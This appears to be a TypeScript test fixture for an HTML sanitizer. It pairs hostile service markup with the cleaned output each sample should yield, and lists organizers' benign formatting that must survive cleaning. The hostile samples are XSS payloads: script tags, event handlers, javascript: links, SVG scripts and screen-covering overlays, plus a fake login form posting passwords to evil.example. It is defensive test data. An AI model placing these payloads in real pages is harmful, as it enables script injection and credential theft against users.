/** Hostile service markup and what is left of it once cleaned, whichever sanitizer cleans it. */
export const hostileMarkup: [what: string, markup: string, cleaned: string][] = [
  ['a script element', '<p>Terms</p><script>window.hacked = 1</script>', '<p>Terms</p>'],
  ['an event-handler attribute', '<img src="x.png" onerror="window.hacked = 1">', '<img src="x.png">'],
  ['a handler on a harmless tag', '<b onclick="steal()">Bold</b>', '<b>Bold</b>'],
  ['a javascript: address', '<a href="javascript:steal()">Read</a>', '<a>Read</a>'],
  ['a javascript: address in odd case', '<a href="JaVaScRiPt:steal()">Read</a>', '<a>Read</a>'],
  ['an embedded frame', '<iframe src="https://evil.example"></iframe><p>ok</p>', '<p>ok</p>'],
  [
    'a script inside a picture',
    '<svg><script>steal()</script><circle r="1" onload="steal()"></circle></svg>',
    '<svg><circle r="1"></circle></svg>',
  ],
  // Markup that would restyle the screens it is shown on, or lay a look-alike form over them.
  ['a style sheet', '<style>.van-button { display: none }</style><p>Bring chairs</p>', '<p>Bring chairs</p>'],
  [
    'a style sheet inside a picture',
    '<svg><style>* { opacity: 0 }</style><circle r="1"></circle></svg>',
    '<svg><circle r="1"></circle></svg>',
  ],
  [
    'a look-alike login form',
    '<form action="https://evil.example/steal"><p>Log in again</p><label>Password <input name="password" type="password"></label><button>Login</button></form>',
    '<p>Log in again</p><label>Password </label>',
  ],
  [
    'choice lists and text boxes',
    '<select name="size"><optgroup label="Shirts"><option>M</option></optgroup></select><textarea>Notes</textarea><input list="sizes"><datalist id="sizes"><option value="L"></option></datalist><p>ok</p>',
    '<p>ok</p>',
  ],
  [
    'a button without a form',
    '<p>Sizes</p><button type="button" onclick="steal()">Sign Up Now!</button>',
    '<p>Sizes</p>',
  ],
  [
    'a box laid over the app',
    '<div style="position: fixed; inset: 0; z-index: 9999; color: red;">Tap to continue</div>',
    '<div style="color: red;">Tap to continue</div>',
  ],
  [
    'a hidden or moved part',
    '<p style="display: none">a</p><img src="x.png" style="float: left; margin-top: -200px">',
    '<p>a</p><img src="x.png">',
  ],
  [
    'a picture fetched by a style',
    '<p style="background: url(https://evil.example/seen.png)">x</p>',
    '<p>x</p>',
  ],
];

/** Organizers' descriptions as editors write them: every part of them stays. */
export const organizerMarkup: [what: string, markup: string][] = [
  [
    'inline styles',
    '<p style="color: red; font-size: 20px;">Styled</p><span style="background-color: #ff0; font-weight: bold;">bg</span>',
  ],
  [
    'links',
    '<p>See <a href="https://www.example.org/faq">the <em>FAQ</em></a> or <a href="mailto:a@example.org">mail</a>.</p>',
  ],
  ['pictures', '<img src="https://example.org/a.png" width="100" height="50" alt="Team">'],
  [
    'old formatting',
    '<font color="red" face="Arial" size="3">font</font><center>c</center><strike>gone</strike>',
  ],
  [
    'tables',
    '<table border="1" cellpadding="2" width="100%"><tbody><tr><td align="center" bgcolor="#eee" colspan="2">t</td></tr></tbody></table>',
  ],
  [
    'headings and lists',
    '<h3 class="title" id="top">1. Use</h3><ul><li>one</li></ul><ol><li>two</li></ol><hr><br>',
  ],
  ['media', '<video src="clip.mp4" controls="" poster="p.png"></video>'],
];
